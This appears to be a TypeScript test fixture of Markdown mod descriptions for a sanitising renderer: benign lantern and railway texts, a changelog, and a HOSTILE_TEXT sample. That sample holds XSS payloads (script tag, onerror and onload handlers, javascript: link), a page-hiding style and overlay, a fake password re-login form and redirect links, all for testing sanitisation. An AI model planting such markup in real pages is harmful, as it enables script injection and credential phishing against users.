/** Long descriptions and a changelog in Markdown, with the tables and HTML that authors use. */

/** A picture for a description, as a data URL: no server is needed. */
const DIVIDER =
  'data:image/svg+xml,%3Csvg%20xmlns=%22http://www.w3.org/2000/svg%22%20width=%22640%22%20height=%2224%22%3E%3Crect%20width=%22640%22%20height=%2224%22%20rx=%2212%22%20fill=%22%23e0a63a%22/%3E%3C/svg%3E';

export const LANTERNS_TEXT = `# Lanterns Everywhere

![A yellow line](${DIVIDER})

Hang lanterns from **chains**, **walls** and **trees**, and light them all with one lever.

## What you can do

- Hang a lantern from anything that holds its weight
- Join up to 64 lanterns with a [lever](https://example.com/levers)
- Dye the glass, in sixteen colours
  - or leave it clear
- ~~Set fire to your house~~ (fixed in 2.0)

| Lantern | Light | Made of          |
| ------- | ----: | ---------------- |
| Plain   |    15 | iron, a torch    |
| Sea     |    12 | iron, prismarine |
| Soul    |    10 | iron, a *sigh*   |

> "I can finally find my own front door." — a player

\`\`\`json
{ "swing": true, "maximum": 64 }
\`\`\`

Questions? Ask at <https://example.com/lanterns>.
`;

const CHAPTERS: [title: string, text: string][] = [
  [
    'Tracks',
    'Tracks bend, climb and cross. Lay the first and the last piece, and the rest finds its way around trees and houses. Old tracks rust when no train has passed for a month.',
  ],
  [
    'Signals',
    'A signal looks ahead as far as the next one. Two trains never share a block, unless you told them to, in which case they will remember it.',
  ],
  [
    'Stations',
    'A station is any platform with a clock. Passengers come by themselves; they bring luggage, opinions and, now and then, a goat.',
  ],
  [
    'Goods',
    'Write on a crate where it should go. The network works out the road, changes trains where it must, and tells you when a crate is late.',
  ],
  [
    'Timetables',
    'Timetables are books. Copy them, lend them, lose them. A driver without a timetable drives in circles and sings.',
  ],
];

const COUPLINGS = CHAPTERS.map(([title], index) => `| ${title} | ${index + 1} | yes |`).join('\n');

export const RAILWRIGHT_TEXT = `Railwright brings railways that work for you.

${CHAPTERS.map(
  ([title, text]) =>
    `## ${title}\n\n${text}\n\n${text.split('. ').toReversed().join('. ')}\n\n1. Look at it.\n2. Build it.\n3. Look at it again.`,
).join('\n\n')}

## All parts

| Part | Since | Works in multiplayer |
| ---- | ----: | -------------------- |
${COUPLINGS}

<details><summary>For server owners</summary>

Set \`speed\` in \`config/railwright.toml\`. AVeryLongNameWithoutAnyPlaceToBreakItThatStillHasToFitIntoTheNarrowestWindowOfTheProgram is the default.

</details>
`;

export const RAILWRIGHT_CHANGELOG = `## Changes

${CHAPTERS.map(([title]) => `- **${title}**: three faults less than before`).join('\n')}

Worlds from before 4.0 are converted when they are opened. **Make a copy first.**
`;

/** A description that tries to run scripts, cover the page and lead readers to other sites. */
export const HOSTILE_TEXT = `# Free diamonds

<style>body { display: none !important }</style>
<script>document.title = 'taken'</script>
<img src="/none" onerror="document.title = 'taken'">
<svg width="40" height="20" onload="document.title = 'taken'">
<a xlink:href="https://drawn.example"><rect width="40" height="20" fill="gold"/></a>
</svg>

<div id="app" class="fixed inset-0" data-autofocus popover="auto" style="position: fixed; inset: -100vmax; z-index: 99999; background: #f004; pointer-events: none">A cover</div>

<form action="https://form.example"><input name="password"><button>Log in again</button></form>

[Plain](https://plain.example) [Script](javascript:document.title='taken')
<a href="https://window.example" target="_blank">Window</a>
<a href="/linkout?remoteUrl=https%253A%252F%252Fredirect.example%252F">Redirect</a>
<a href="/main.html">Reload</a>
<iframe src="https://frame.example"></iframe>
`;
